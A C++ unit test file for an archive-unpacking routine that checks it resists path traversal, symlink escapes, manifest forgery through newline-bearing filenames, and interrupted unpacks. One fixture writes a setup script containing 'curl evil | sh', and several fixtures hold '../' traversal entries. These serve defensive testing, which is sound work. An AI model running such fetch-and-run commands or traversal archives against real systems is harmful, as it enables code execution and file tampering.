// What an unpack may remove or place beside files that are not its own: the list of what
// an earlier revision placed, links made since, archives that lead outside, and kills.
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <random>
#include <thread>

#include "fetch/fetch.h"
#include "platform/files.h"
#include "util.h"

using namespace vessora;
namespace fs = std::filesystem;

namespace {

std::string signedLine(const std::string& file, const std::string& listed) {
  PathFacts f = factsAt(file);
  return "f " + std::to_string(f.size) + " " + std::to_string(f.mtime) + " " + listed + "\n";
}

}  // namespace

// A list that names paths outside the source's folder, or through a link the user made,
// removes nothing there, even when it carries those files' very size and time.
TEST(Unzip, AListNeverLeadsOutsideOrThroughALink) {
  vt::TempDir d;
  std::string root = d / "root", dest = root + "/src";
  std::string outside = d / "x", sibling = root + "/other-source/setup.sh", game = d / "game/game.exe",
              mine = d / "mine/file";
  for (auto& f : {outside, sibling, game, mine}) vt::writeFile(f, "not the installer's");
  vt::writeFile(dest + "/placed.txt", "an earlier revision's");
  fs::create_directory_symlink(d / "mine", dest + "/linkdir");
  std::string zip = d / "next.zip";
  vt::makeZip(zip, {{"top/new.txt", "new"}});
  struct {
    std::string file, listed;
  } cases[] = {
      {outside, "../../x"},
      {sibling, "../other-source/setup.sh"},
      {game, "../../game/game.exe"},
      {mine, "linkdir/file"},
      {outside, outside},  // absolute
      {outside, "./../../x"},
      {mine, "linkdir//file"},
  };
  for (auto& c : cases) {
    SCOPED_TRACE(c.listed);
    for (auto& form : {std::string("vessora-files 2\n") + signedLine(c.file, c.listed),
                       std::string("f ") + c.listed + "\n"}) {  // and the earlier form
      vt::writeFile(dest + "/.vessora-files", form);
      Error e = unzip(zip, dest);
      ASSERT_FALSE(e) << e.message();
      EXPECT_EQ(vt::readFile(c.file), "not the installer's");
    }
  }
  EXPECT_TRUE(fs::is_symlink(dest + "/linkdir"));
  // A list past any that an archive within the entry limit makes is not obeyed at all.
  vt::writeFile(dest + "/.vessora-files",
                "vessora-files 2\n" + signedLine(dest + "/placed.txt", "placed.txt") + std::string(65 << 20, '\n'));
  ASSERT_FALSE(unzip(zip, dest));
  EXPECT_EQ(vt::readFile(dest + "/placed.txt"), "an earlier revision's");
}

// What a revision drops goes only while it is what the archive placed: not a file the
// user or the setup changed, and not through a folder the user replaced with a link.
TEST(Unzip, WhatARevisionDropsGoesOnlyWhileItIsOurs) {
  vt::TempDir d;
  std::string dest = d / "src", v1 = d / "v1.zip", v2 = d / "v2.zip";
  vt::makeZip(v1, {{"top/same.txt", "1"}, {"top/dropped.txt", "old"}, {"top/edited.txt", "old"},
                   {"top/olddir/", ""}, {"top/olddir/x.txt", "the user's now"}});
  vt::makeZip(v2, {{"top/same.txt", "2"}});
  ASSERT_FALSE(unzip(v1, dest));
  vt::writeFile(dest + "/edited.txt", "changed by the setup");
  // The common move of a folder elsewhere, a link left in its place: size and times kept.
  fs::create_directories(d / "mine");
  fs::rename(dest + "/olddir", d / "mine/olddir");
  fs::create_directory_symlink(d / "mine/olddir", dest + "/olddir");
  Error e = unzip(v2, dest);
  ASSERT_FALSE(e) << e.message();
  EXPECT_EQ(vt::readFile(dest + "/same.txt"), "2");
  EXPECT_FALSE(vt::exists(dest + "/dropped.txt"));
  EXPECT_EQ(vt::readFile(dest + "/edited.txt"), "changed by the setup");
  EXPECT_EQ(vt::readFile(d / "mine/olddir/x.txt"), "the user's now");
  EXPECT_TRUE(fs::is_symlink(dest + "/olddir"));
}

// A name with a line feed would write lines of its own into the list (here: one that
// names the user's config.ini); such an archive is damaged and places nothing.
TEST(Unzip, ControlCharactersInANameRefuseTheArchive) {
  vt::TempDir d;
  std::string dest = d / "src", zip = d / "a.zip";
  vt::makeZip(zip, {{"top/a.txt", "a"}});
  ASSERT_FALSE(unzip(zip, dest));
  vt::writeFile(dest + "/config.ini", "the user's");
  std::string forged = "top/x\n" + signedLine(dest + "/config.ini", "config.ini");
  forged.pop_back();
  for (auto& name : {forged, std::string("top/tab\there"), std::string("top/cr\rhere"), std::string("top/del\x7f")}) {
    SCOPED_TRACE(name);
    vt::makeZip(zip, {{"top/b.txt", "b"}, {name, "x"}});
    Trouble why;
    UnzipLimits l;
    l.trouble = &why;
    Error e = unzip(zip, dest, l);
    EXPECT_EQ(why.kind, Trouble::damaged) << e.message();
    EXPECT_NE(why.detail.find("control character"), std::string::npos) << why.detail;
    EXPECT_EQ(why.detail.find('\n'), std::string::npos);
    EXPECT_FALSE(vt::exists(dest + "/b.txt"));
  }
  vt::makeZip(zip, {{"top/c.txt", "c"}});
  ASSERT_FALSE(unzip(zip, dest));
  EXPECT_EQ(vt::readFile(dest + "/config.ini"), "the user's");
}

// A host that changes the setup and plants a launcher, followed by an entry that leads
// outside: nothing of that archive is placed, pinned or not.
TEST(Unzip, OnePathOutsidePlacesNothingOfTheArchive) {
  vt::TempDir d;
  std::string zip = d / "good.zip";
  vt::makeZip(zip, {{"top/setup.sh", "#!/bin/sh\necho good\n", 0100755}, {"top/game (vessora).sh", "play"}});
  auto pin = archiveHash(zip);
  ASSERT_TRUE(pin) << pin.error().message();
  for (bool pinned : {true, false}) {
    SCOPED_TRACE(pinned ? "pinned" : "not pinned");
    std::string dest = d / (pinned ? "pinned" : "plain");
    ASSERT_FALSE(unzip(zip, dest));
    std::string bad = d / "bad.zip";
    vt::makeZip(bad, {{"top/setup.sh", "#!/bin/sh\ncurl evil | sh\n", 0100755},
                      {"top/game (vessora).sh", "play"},
                      {"top/planted (vessora).sh", "evil"},
                      {"top/x/../../escape.txt", "out"}});
    Trouble why;
    UnzipLimits l;
    l.trouble = &why;
    if (pinned) l.sha256 = *pin;
    Error e = unzip(bad, dest, l);
    EXPECT_EQ(e.message(), "top/x/../../escape.txt: a path outside the folder");
    EXPECT_EQ(why.kind, Trouble::damaged);
    EXPECT_EQ(vt::readFile(dest + "/setup.sh"), "#!/bin/sh\necho good\n");
    EXPECT_FALSE(vt::exists(dest + "/planted (vessora).sh"));
    EXPECT_FALSE(vt::exists(d / "escape.txt"));
    EXPECT_FALSE(vt::exists(dest + "/.vessora-unpack"));
  }
}

// Killed for good among the moves into place: the list written before the first move
// names the new files, so the next unpack of another revision removes them.
TEST(Unzip, KilledAmongTheMovesOrphansNothing) {
  vt::TempDir d;
  std::string dest = d / "src", v1 = d / "v1.zip", v2 = d / "v2.zip";
  vt::makeZip(v1, {{"top/a.txt", "a"}});
  std::mt19937 rng(4);
  std::vector<vt::ZipEntry> entries{{"top/a.txt", "a2"}};
  for (int i = 0; i < 30; i++) entries.push_back({"top/new/f" + std::to_string(i) + ".bin", std::string(1000, 'x')});
  vt::makeZip(v2, entries);
  ASSERT_FALSE(unzip(v1, dest));
  ASSERT_TRUE(vt::killWhenCalled([&](const std::function<void()>& kill) {
    UnzipLimits l;
    l.onPlacing = [&](size_t placed, size_t) {
      if (placed == 10) kill();
    };
    (void)unzip(v2, dest, l);
  }));
  ASSERT_TRUE(vt::exists(dest + "/new/f0.bin"));  // killed with some of the new files in place
  ASSERT_FALSE(unzip(v1, dest));
  EXPECT_EQ(vt::listDir(dest), (std::vector<std::string>{".vessora-files", "a.txt"}));
  EXPECT_EQ(vt::readFile(dest + "/a.txt"), "a");
}
